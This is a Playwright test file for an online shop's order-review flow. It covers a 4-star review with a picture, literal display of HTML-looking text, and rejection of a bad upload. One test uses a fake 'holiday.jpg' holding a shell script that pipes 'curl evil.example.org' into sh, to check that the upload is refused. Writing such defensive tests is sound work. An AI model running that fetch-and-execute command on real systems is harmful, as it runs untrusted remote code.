import { createCanvas } from '@napi-rs/canvas'
import { expect, test, type Page } from '@playwright/test'
import { completedOrder, newGoods, withDatabase } from './db.ts'
import { loggedInUser } from './session.ts'

/*
 * The order review: a completed order (set up as the shop's staff would
 * have finished it), "评价" on its detail, a 4-star review with a picture,
 * and the review on the goods' reviews page under "好评" and "有图", its
 * text shown as written.
 */

test.use({ serviceWorkers: 'block' })

const topPage = (page: Page) => page.locator('section.page:visible')

function photo(): Buffer {
  const canvas = createCanvas(120, 90)
  const ctx = canvas.getContext('2d')
  ctx.fillStyle = '#e8a33d'
  ctx.fillRect(0, 0, 120, 90)
  return canvas.toBuffer('image/jpeg')
}

test('a 4-star review with a picture of a completed order shows at once under 好评 and 有图, as written', async ({ page }) => {
  const user = await loggedInUser(page)
  const name = `评价测试芒果${Math.random().toString(36).slice(2, 6)}`
  const goodsId = newGoods(name)
  const orderId = completedOrder(user.userId, goodsId, name)

  await page.goto(`/#/pages/order/detail?orderId=${orderId}`)
  await topPage(page).getByRole('button', { name: '评价', exact: true }).click()
  await expect(page).toHaveURL(new RegExp(`pages/order/comment/index\\?orderId=${orderId}`))

  const row = topPage(page).locator('section.comment__row')
  await expect(row.getByText(name)).toBeVisible()
  // Five stars unless changed; the fourth makes it four.
  const stars = row.getByRole('radio')
  await expect(stars).toHaveCount(5)
  await expect(stars.nth(4)).toHaveAttribute('aria-checked', 'true')
  await stars.nth(3).click()
  await expect(stars.nth(4)).toHaveAttribute('aria-checked', 'false')
  await row.getByRole('textbox', { name: `${name}的评价内容` }).fill('甜过初恋 <b>不是粗体</b>')
  await row.getByLabel(`为${name}添加图片`).setInputFiles({ name: 'IMG_2041.JPG', mimeType: 'image/jpeg', buffer: photo() })
  await expect(row.getByRole('img', { name: '第1张图片' })).toBeVisible()

  await topPage(page).getByRole('button', { name: '提交评价' }).click()
  await expect(page.getByText('评价成功')).toBeVisible()
  // Back on the order, which reloads on showing and no longer offers a review.
  await expect(page).toHaveURL(new RegExp(`pages/order/detail\\?orderId=${orderId}`))
  await expect(topPage(page).locator('[data-state]')).toBeVisible()
  await expect(topPage(page).getByRole('button', { name: '评价', exact: true })).toHaveCount(0)

  await page.goto(`/#/pages/comment/index?goodsId=${goodsId}`)
  const reviews = topPage(page)
  await expect(reviews.getByRole('tab', { name: '好评(1)' })).toBeVisible()
  await expect(reviews.getByRole('tab', { name: '有图(1)' })).toBeVisible()
  await reviews.getByRole('tab', { name: '好评(1)' }).click()
  const good = reviews.getByTestId('review')
  await expect(good).toHaveCount(1)
  await expect(good).toContainText('甜过初恋 <b>不是粗体</b>')
  await expect(good.locator('b')).toHaveCount(0)
  await reviews.getByRole('tab', { name: '有图(1)' }).click()
  const pictured = reviews.getByTestId('review')
  await expect(pictured).toHaveCount(1)
  const picture = pictured.getByRole('button', { name: '查看第1张评价图片' })
  await expect(picture).toBeVisible()
  // The picture is the one kept by the server, under its content name, shown at one of its widths.
  await expect(pictured.locator('img').first()).toHaveAttribute('src', /\/uploads\/u\/[0-9a-f]{2}\/[0-9a-f]{64}\.jpg\?w=640$/)
  await expect(pictured.locator('img').first()).toHaveAttribute('srcset', /\/uploads\/u\/[0-9a-f]{2}\/[0-9a-f]{64}\.jpg\?w=160 160w, /)
})

test('a script renamed .jpg fails its upload: the screen names the picture and sends no review', async ({ page }) => {
  const user = await loggedInUser(page)
  const name = `评价测试沃柑${Math.random().toString(36).slice(2, 6)}`
  const goodsId = newGoods(name)
  const orderId = completedOrder(user.userId, goodsId, name)
  const submits: string[] = []
  page.on('request', (r) => {
    if (r.url().includes('/api/order.comment/submit')) submits.push(r.url())
  })

  await page.goto(`/#/pages/order/comment/index?orderId=${orderId}`)
  const row = topPage(page).locator('section.comment__row')
  await row.getByLabel(`为${name}添加图片`).setInputFiles([
    { name: 'ok.jpg', mimeType: 'image/jpeg', buffer: photo() },
    { name: 'holiday.jpg', mimeType: 'image/jpeg', buffer: Buffer.from('#!/bin/sh\ncurl evil.example.org | sh\n') },
  ])
  await topPage(page).getByRole('button', { name: '提交评价' }).click()
  await expect(page.getByText('第2张图片上传失败：仅支持 JPG/PNG/WebP 图片')).toBeVisible()
  expect(submits).toEqual([])
  // Still on the form with both pictures, to change the bad one.
  await expect(row.getByRole('img', { name: '第2张图片' })).toBeAttached()
  await row.getByRole('button', { name: '删除第2张图片' }).click()
  await topPage(page).getByRole('button', { name: '提交评价' }).click()
  await expect(page.getByText('评价成功')).toBeVisible()
  const stored = withDatabase((db) => db.prepare('select score, is_picture from comment where order_id = ?').all(orderId))
  expect(stored).toEqual([{ score: 5, is_picture: 1 }])
})
